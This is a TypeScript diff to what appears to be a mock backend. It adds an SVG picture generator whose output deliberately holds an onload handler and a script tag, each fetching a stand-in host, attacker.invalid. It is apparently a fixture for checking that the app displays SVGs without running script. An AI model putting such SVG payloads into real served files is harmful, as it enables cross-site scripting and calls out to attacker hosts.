@@ -21,6 +21,19 @@ function draw(picture: PictureSpec): Buffer {
   return bytes;
 }
 
+/**
+ * A disc as SVG. It also carries a script and a handler that would call an address outside the
+ * backend if they ever ran: the app shows SVG pictures only in ways that run nothing.
+ */
+function svgPicture(picture: PictureSpec): Buffer {
+  const r = picture.size / 2;
+  return Buffer.from(
+    `<svg xmlns="http://www.w3.org/2000/svg" width="${picture.size}" height="${picture.size}" onload="fetch('http://attacker.invalid/svg-onload')">` +
+      `<script>fetch('http://attacker.invalid/svg-script')</script>` +
+      `<circle cx="${r}" cy="${r}" r="${r}" fill="${picture.colour}"/></svg>`,
+  );
+}
+
 /** Every media record the seeded data points at. Each area adds its records here. */
 function seededMedia(state: BackendState): MediaRecord[] {
   const data = state.data;
@@ -52,7 +65,9 @@ export function pictureAt(path: string, state: BackendState): StoredFile | undef
   const upload = state.data.uploads.get(path);
   if (upload !== undefined) return upload;
   const picture = specFor(path, state);
-  return picture === undefined ? undefined : { contentType: 'image/png', bytes: draw(picture) };
+  if (picture === undefined) return undefined;
+  if (path.endsWith('.svg')) return { contentType: 'image/svg+xml', bytes: svgPicture(picture) };
+  return { contentType: 'image/png', bytes: draw(picture) };
 }
 
 /** The kind of picture the bytes hold, judged by their signature, not by what the client said. */
